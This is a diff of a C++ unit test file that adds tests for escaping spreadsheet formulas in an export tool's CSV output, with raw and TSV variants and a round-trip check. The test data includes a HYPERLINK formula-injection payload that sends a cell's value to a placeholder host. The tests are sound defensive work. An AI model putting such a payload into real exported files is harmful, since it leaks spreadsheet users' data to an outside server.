@@ -4,6 +4,8 @@
 // refuses is refused with velmora's own words; the data file, the
 // settings and the lock are never touched; and an export taken while a
 // velmora session saves is always a table that the session held.
+#include "export/export.h"
+
 #include <gtest/gtest.h>
 #include <sys/stat.h>
 #include <unistd.h>
@@ -164,6 +166,11 @@ TEST(Export, EveryAwkwardFieldSurvivesARealParser) {
     EXPECT_EQ(r.err, "");
     EXPECT_EQ(w.get(file), data);
     EXPECT_EQ(names(w), before);
+    // A formula in CSV reaches the spreadsheet behind an apostrophe.
+    if (!c.tsv) {
+      records[1][3] = "'=1+2";
+      records[1][6] = "'@x";
+    }
     EXPECT_EQ(parsed(w, r.out, c.reads, c.tsv), rows(records));
   }
 }
@@ -178,6 +185,23 @@ TEST(Export, WholeOutput) {
   const std::string row =
       "A1,张三,\"3,000\",\"\"\"x\"\"\",\"a\"\"b\",\",\",\"\"\"\",-5\r\n";
   const std::string tsv_row = "A1\t张三\t3,000\t\"x\"\ta\"b\t,\t\"\t-5\n";
+  // What a spreadsheet would evaluate, beside numbers it must keep.
+  const std::vector<Rec> formulas = {
+      {"=C2*100", "=HYPERLINK(\"http://x/?s=\"&H2,\"张三\")", "-500", "+7",
+       "-1+2", "@SUM(A1)", "1.5", "-2147483648"},
+      {"-", "+", "-0.25", "+.5", "'=x", "=", "-5.", "0"}};
+  const std::string defused =
+      "'=C2*100,\"'=HYPERLINK(\"\"http://x/?s=\"\"&H2,\"\"张三\"\")\",-500,+7,"
+      "'-1+2,'@SUM(A1),1.5,-2147483648\r\n"
+      "'-,'+,-0.25,'+.5,''=x,'=,'-5.,0\r\n";
+  const std::string raw =
+      "=C2*100,\"=HYPERLINK(\"\"http://x/?s=\"\"&H2,\"\"张三\"\")\",-500,+7,"
+      "-1+2,@SUM(A1),1.5,-2147483648\r\n"
+      "-,+,-0.25,+.5,'=x,=,-5.,0\r\n";
+  const std::string tsv_raw =
+      "=C2*100\t=HYPERLINK(\"http://x/?s=\"&H2,\"张三\")\t-500\t+7\t"
+      "-1+2\t@SUM(A1)\t1.5\t-2147483648\n"
+      "-\t+\t-0.25\t+.5\t'=x\t=\t-5.\t0\n";
   struct {
     const char* name;
     std::vector<Rec> records;
@@ -189,6 +213,9 @@ TEST(Export, WholeOutput) {
       {"GBK, without byte order mark", one, {"--to", "gbk"}, gbk(header + row)},
       {"no records", {}, {}, kBom + header},
       {"no records, GBK TSV", {}, {"--tsv", "--to", "gbk"}, gbk(tsv_header)},
+      {"formulas in CSV", formulas, {}, kBom + header + defused},
+      {"formulas in CSV, --raw", formulas, {"--raw"}, kBom + header + raw},
+      {"formulas in TSV", formulas, {"--tsv"}, kBom + tsv_header + tsv_raw},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
@@ -197,6 +224,26 @@ TEST(Export, WholeOutput) {
     run_result r = export_in(w, c.args);
     EXPECT_EQ(r.out, c.out);
     EXPECT_EQ(r.status, 0);
+  }
+}
+
+// The apostrophe goes on exactly the fields a spreadsheet would evaluate,
+// and a reader of the table can always take it off again.
+TEST(Export, ApostropheGoesOnFormulasAndComesOffAgain) {
+  struct {
+    const char* field;
+    const char* written;
+  } cases[] = {
+      {"=1", "'=1"},         {"+1", "+1"},    {"-1", "-1"},    {"-1.5", "-1.5"},
+      {"-1e5", "'-1e5"},     {"@A1", "'@A1"}, {"\tx", "'\tx"}, {"\rx", "'\rx"},
+      {"-", "'-"},           {"'", "'"},      {"'x", "'x"},    {"'=x", "''=x"},
+      {"''-1+2", "'''-1+2"}, {"'-5", "'-5"},  {"x=1", "x=1"},  {"", ""},
+      {"张三", "张三"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.field);
+    EXPECT_EQ(defused_field(c.field), c.written);
+    EXPECT_EQ(restored_field(c.written), c.field);
   }
 }
 
